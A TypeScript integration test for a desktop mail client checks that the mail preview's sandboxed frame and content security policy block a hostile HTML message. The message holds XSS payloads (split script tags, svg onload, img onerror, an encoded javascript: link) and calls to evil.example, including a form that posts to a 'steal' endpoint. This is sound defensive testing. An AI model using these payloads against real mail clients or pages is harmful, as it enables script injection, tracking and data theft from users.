// The mail body frame in the real host: the frame's sandbox and policy, not the
// HTML clean-up, keep a hostile mail from running or loading anything.
import { copyFileSync, mkdtempSync, readFileSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { build } from "esbuild";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { DesktopHost, type AppWindow } from "../../platform/host";
import { APP_ORIGIN } from "../../platform/app-server";
import { encodePng } from "../../platform/png";
import { createIpcRegistry } from "../../core/window/ipc-registry";
import { createFakeOsServices } from "../../platform/os/fake-os-services";
import { createMailController, type MailClientLike } from "../../mail/mail-controller";
import { createMailChannels } from "../../mail/mail-channels";
import { createMailAssetHandler, MAIL_ASSET_PREFIX } from "../../mail/mail-assets";
import { browserPath, ROOT } from "../support/build";
import { sampleRecord } from "../page-harness";

// Each payload is one the page's clean-up lets through.
const HOSTILE = `<p id="greeting">你好</p>
<scr<script>x</script>ipt>parent.__pwned = "script";</script>
<svg/onload="parent.__pwned = 'svg'"></svg>
<img/src="data:image/gif;base64,AAAA"/onerror="parent.__pwned = 'img'">
<img/src="https://evil.example/track.png">
<div style="background:url(https://evil.example/bg.png)">背景</div>
<link rel="stylesheet" href="https://evil.example/s.css">
<iframe src="https://evil.example/frame"></iframe>
<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">
<form action="https://evil.example/steal" method="post"><input name="q" value="1"><button id="go" type="submit">提交</button></form>
<a id="js" href="java&#x73;cript:parent.__pwned='link'">链接</a>
<a id="top" href="https://evil.example/top" target="_top">顶层</a>
<a id="pop" href="https://evil.example/pop" target="_blank">新窗口</a>`;

const PHOTO_ID = "attachment-0-0123456789abcdef";
const PHOTO = encodePng({ width: 2, height: 3, data: new Uint8Array(2 * 3 * 4).fill(200) });

const message = {
  uid: "5",
  from: [{ name: "陌生人", address: "stranger@evil.example" }],
  to: [],
  cc: [],
  replyTo: [],
  date: "2025-09-19T05:05:00.000Z",
  subject: "恶意邮件",
  text: "",
  html: HOSTILE,
  links: [],
  attachments: [{ id: PHOTO_ID, name: "photo.png", size: PHOTO.length, contentType: "image/png", contentId: "", inline: true }],
  contactCandidates: [],
  markedSeen: true,
  markSeenError: "",
};

const client = {
  list: async () => ({ items: [{ uid: "5", from: message.from, date: message.date, subject: message.subject, unread: true, hasAttachments: true, size: 10 }], unreadOnly: false, total: 1, cursor: 0, nextCursor: null }),
  read: async () => message,
  contacts: async () => [],
  harvestContacts: async () => ({ scanned: [], folders: 0, contacts: [] }),
  attachment: async () => PHOTO,
} as unknown as MailClientLike;

let folder: string;
let profile: string;
let host: DesktopHost;
let main: AppWindow;
// Requests that left the renderer and reached the router, and why each foreign request failed.
const routed: string[] = [];
const failures = new Map<string, string>();
const opened: string[] = [];

beforeAll(async () => {
  folder = mkdtempSync(join(tmpdir(), "ksn-mail-page-"));
  profile = mkdtempSync(join(tmpdir(), "ksn-mail-profile-"));
  await build({
    absWorkingDir: ROOT,
    entryPoints: { app: "shell/index.ts", "bridge-preload": "platform/page/bridge-preload.ts" },
    outdir: folder,
    bundle: true,
    platform: "browser",
    format: "iife",
    target: "chrome110",
    logLevel: "warning",
  });
  for (const file of ["index.html", "styles.css"]) copyFileSync(join(ROOT, "shell", file), join(folder, file));
  const os = createFakeOsServices();
  const controller = createMailController({
    getClient: () => client,
    status: () => ({ saved: true }),
    revision: () => "{}",
    dialog: { messageBox: os.messageBox, files: os.dialogs },
    openExternal: () => undefined,
    getLanguage: () => "zh-CN",
    fetchImage: async () => {
      throw new Error("不加载本机或局域网地址的图片");
    },
  });
  const holder: { host?: DesktopHost } = {};
  const registry = createIpcRegistry({ getMainWindow: () => holder.host?.getMainWindow(), appOrigin: APP_ORIGIN });
  registry.handleAll({
    "system:version": () => "1.0.0",
    "data:get": () => sampleRecord(),
    "credentials:status": () => ({ supported: true, sites: {} }),
    "system:splash-state": () => ({ finished: true, bars: { school: { percent: 100 }, mail: { percent: 100 }, preload: { percent: 100 } } }),
    ...createMailChannels({ controller, publishMailSummary: () => undefined, warn: () => undefined }),
  });
  host = holder.host = await DesktopHost.launch({
    executablePath: browserPath(),
    profileDir: profile,
    headless: true,
    pageFolder: folder,
    preloadScript: readFileSync(join(folder, "bridge-preload.js"), "utf8"),
    openExternal: (url) => opened.push(url),
    onBridge: (sender, bridgeMessage) => registry.dispatch(sender, bridgeMessage),
    appPaths: new Map([[MAIL_ASSET_PREFIX, createMailAssetHandler({ bytes: controller.bytes })]]),
    splashColor: "#102d25",
    width: 1440,
    height: 900,
    minWidth: 1040,
    minHeight: 700,
  });
  main = await host.openMainWindow();
  await main.driverHandle();
  await main.page.route(
    (url) => url.origin !== APP_ORIGIN,
    (route) => {
      routed.push(route.request().url());
      return route.abort("blockedbyclient");
    },
  );
  main.page.on("requestfailed", (request) => void failures.set(request.url(), request.failure()?.errorText ?? ""));
  await main.loadApp();
  await main.page.waitForFunction(() => document.body?.dataset.initialized === "true");
}, 60_000);

afterAll(async () => {
  await host?.close();
  if (folder) rmSync(folder, { recursive: true, force: true });
  if (profile) rmSync(profile, { recursive: true, force: true });
});

describe("a hostile mail in the real host", () => {
  it("runs nothing and loads nothing, although the clean-up let its payloads through", async () => {
    await main.page.evaluate(() => (window as unknown as { navigate: (route: string) => void }).navigate("mail"));
    await main.page.click('[data-mail-open="5"]');
    const frameElement = main.page.locator(".mail-preview-frame");
    await frameElement.waitFor();
    const srcdoc = (await frameElement.getAttribute("srcdoc"))!;
    expect(srcdoc).toContain(`<script>parent.__pwned = "script";</script>`);
    expect(srcdoc).toContain(`<svg/onload=`);
    expect(srcdoc).toContain("java&#x73;cript:");
    const body = main.page.frameLocator(".mail-preview-frame");
    expect(await body.locator("#greeting").innerText()).toBe("你好");
    await body.locator("#go").click();
    await body.locator("#js").click();
    await body.locator("#top").click();
    await body.locator("#pop").click();
    await main.page.waitForTimeout(500);
    const outcome = await main.page.evaluate(() => {
      const frame = document.querySelector(".mail-preview-frame") as HTMLIFrameElement;
      return {
        top: (window as unknown as { __pwned?: string }).__pwned ?? null,
        inner: (frame.contentWindow as unknown as { __pwned?: string } | null)?.__pwned ?? null,
        frameStillThere: frame.contentDocument?.getElementById("greeting")?.textContent ?? null,
        url: location.href,
      };
    });
    expect(outcome).toEqual({ top: null, inner: null, frameStillThere: "你好", url: `${APP_ORIGIN}/index.html` });
    expect(routed).toEqual([]);
    // The browser still reports the attempts it refused itself: each one was stopped by the policy.
    expect(failures.get("https://evil.example/track.png")).toBe("csp");
    expect([...failures.values()].filter((reason) => reason !== "csp")).toEqual([]);
    expect(opened).toEqual([]);
    expect(host.context.pages()).toHaveLength(1);
  });

  it("serves an attachment of the open mail under the reserved app path, and nothing else", async () => {
    const shown = await main.page.evaluate(async ([good, bad]) => {
      const load = (src: string) =>
        new Promise<number>((resolve) => {
          const image = new Image();
          image.onload = () => resolve(image.naturalHeight);
          image.onerror = () => resolve(-1);
          image.src = src;
        });
      return [await load(good!), await load(bad!)];
    }, [`${MAIL_ASSET_PREFIX}asset/5/${PHOTO_ID}`, `${MAIL_ASSET_PREFIX}asset/5/attachment-9-0000000000000000`]);
    expect(shown).toEqual([3, -1]);
  });
});
